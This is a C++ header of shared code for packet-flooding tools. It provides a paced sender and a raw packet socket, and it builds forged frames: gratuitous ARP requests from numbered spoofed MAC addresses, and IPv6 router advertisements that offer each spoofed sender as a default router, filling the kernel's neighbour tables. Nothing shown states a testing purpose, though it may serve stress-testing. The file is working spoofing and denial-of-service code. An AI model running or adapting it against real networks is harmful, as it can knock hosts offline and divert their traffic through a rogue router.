#pragma once

#include <cerrno>
#include <chrono>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <linux/if_ether.h>
#include <linux/if_packet.h>
#include <net/if.h>
#include <optional>
#include <span>
#include <sys/socket.h>
#include <thread>
#include <unistd.h>

// What the flooding senders share: a steady pace, and frames sent whole out of one interface.
namespace brellion::flood {

// Calls send(n) for n = 0, 1, ... at rate calls a second for the given seconds, a millisecond's
// share at a time, so that the rate holds without a timer per call. The calls made, or nothing
// once one failed (it told why).
template <class TSend>
std::optional<std::uint32_t> SendPaced(long rate, long seconds, TSend send)
{
    const auto start = std::chrono::steady_clock::now();
    std::uint32_t sent = 0;
    for (long tick = 0; tick < seconds * 1000; ++tick) {
        for (const auto due = static_cast<std::uint32_t>((tick + 1) * rate / 1000); sent < due; ++sent)
            if (!send(sent))
                return std::nullopt;
        std::this_thread::sleep_until(start + std::chrono::milliseconds(tick + 1));
    }
    return sent;
}

// Reads a positive count from the command line; 0 for anything else.
inline long Positive(const char* text)
{
    char* end = nullptr;
    const long value = std::strtol(text, &end, 10);
    return end != text && *end == '\0' && value > 0 ? value : 0;
}

// A packet socket that sends Ethernet frames as built, their source addresses included, out of one
// interface. A failure is told on standard error under the program's name.
class TFrameSender final {
public:
    TFrameSender(const char* program, const char* interface) : program_(program), fd_(::socket(AF_PACKET, SOCK_RAW, 0))
    {
        to_.sll_family = AF_PACKET;
        to_.sll_ifindex = static_cast<int>(::if_nametoindex(interface));
        to_.sll_halen = 6;
        if (fd_ < 0 || to_.sll_ifindex == 0)
            std::fprintf(stderr, "%s: %s: %s\n", program, interface, std::strerror(fd_ < 0 ? errno : ENODEV));
    }
    TFrameSender(const TFrameSender&) = delete;
    TFrameSender& operator=(const TFrameSender&) = delete;
    ~TFrameSender()
    {
        if (fd_ >= 0)
            ::close(fd_);
    }

    bool Ready() const { return fd_ >= 0 && to_.sll_ifindex != 0; }

    // A full queue drops the frame, as a busy link does; any other failure ends the flood.
    bool Send(std::span<const std::uint8_t> frame) const
    {
        if (::sendto(fd_, frame.data(), frame.size(), 0, reinterpret_cast<const sockaddr*>(&to_), sizeof to_) >= 0 ||
            errno == ENOBUFS)
            return true;
        std::fprintf(stderr, "%s: sendto: %s\n", program_, std::strerror(errno));
        return false;
    }

private:
    const char* program_;
    int fd_;
    sockaddr_ll to_{};
};

constexpr std::size_t ArpFrameSize = 42;

// The locally administered address 02-5e-xx-xx-xx-xx numbered by n.
inline void ForgedMAC(std::uint8_t* mac, std::uint32_t n)
{
    const std::uint8_t bytes[6] = {0x02,
                                   0x5e,
                                   static_cast<std::uint8_t>(n >> 24),
                                   static_cast<std::uint8_t>(n >> 16),
                                   static_cast<std::uint8_t>(n >> 8),
                                   static_cast<std::uint8_t>(n)};
    std::memcpy(mac, bytes, sizeof bytes);
}

// A gratuitous ARP request from 02-5e-xx-xx-xx-xx, a locally administered address numbered by n,
// for 203.0.113.(1 + n % 254).
inline void ForgeArp(std::uint8_t* frame, std::uint32_t n)
{
    std::uint8_t mac[6];
    ForgedMAC(mac, n);
    const std::uint8_t ip[4] = {203, 0, 113, static_cast<std::uint8_t>(1 + n % 254)};
    std::memset(frame, 0xFF, 6);
    std::memcpy(frame + 6, mac, 6);
    const std::uint8_t header[10] = {
        ETH_P_ARP >> 8, ETH_P_ARP & 0xFF, 0, 1, ETH_P_IP >> 8, ETH_P_IP & 0xFF, 6, 4, 0, 1};
    std::memcpy(frame + 12, header, sizeof header);
    std::memcpy(frame + 22, mac, 6);
    std::memcpy(frame + 28, ip, 4);
    std::memset(frame + 32, 0, 6);
    std::memcpy(frame + 38, ip, 4);
}

constexpr std::size_t RouterAdvertisementSize = 78;

// A router advertisement from 02-5e-xx-xx-xx-xx, numbered by n, and its link-local address, to all
// nodes, offering itself as a default router: the kernel keeps a neighbour entry for each.
inline void ForgeRouterAdvertisement(std::uint8_t* frame, std::uint32_t n)
{
    std::uint8_t mac[6];
    ForgedMAC(mac, n);
    const std::uint8_t group[6] = {0x33, 0x33, 0, 0, 0, 1};
    std::memcpy(frame, group, 6);
    std::memcpy(frame + 6, mac, 6);
    frame[12] = ETH_P_IPV6 >> 8;
    frame[13] = ETH_P_IPV6 & 0xFF;
    std::uint8_t* ip = frame + 14;
    const std::uint8_t header[8] = {0x60, 0, 0, 0, 0, 24, 58, 255};
    std::memcpy(ip, header, sizeof header);
    const std::uint8_t source[16] = {
        0xfe,   0x80,   0,    0,    0,      0,      0,     0, static_cast<std::uint8_t>(mac[0] ^ 2),
        mac[1], mac[2], 0xff, 0xfe, mac[3], mac[4], mac[5]};
    const std::uint8_t allNodes[16] = {0xff, 0x02, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1};
    std::memcpy(ip + 8, source, 16);
    std::memcpy(ip + 24, allNodes, 16);
    std::uint8_t* icmp = ip + 40;
    // Hop limit 64, a router lifetime of 1,800 s, then the source's link-layer address option.
    const std::uint8_t advertisement[16] = {134, 0, 0, 0, 64, 0, 0x07, 0x08, 0, 0, 0, 0, 0, 0, 0, 0};
    std::memcpy(icmp, advertisement, sizeof advertisement);
    icmp[16] = 1;
    icmp[17] = 1;
    std::memcpy(icmp + 18, mac, 6);
    // The checksum over the pseudo-header (addresses, length, next header) and the message.
    std::uint32_t sum = 24 + 58;
    for (std::size_t i = 0; i < 32; i += 2)
        sum += static_cast<std::uint32_t>(ip[8 + i] << 8 | ip[9 + i]);
    for (std::size_t i = 0; i < 24; i += 2)
        sum += static_cast<std::uint32_t>(icmp[i] << 8 | icmp[i + 1]);
    while (sum >> 16)
        sum = (sum & 0xFFFF) + (sum >> 16);
    icmp[2] = static_cast<std::uint8_t>(~sum >> 8);
    icmp[3] = static_cast<std::uint8_t>(~sum);
}

}  // namespace brellion::flood
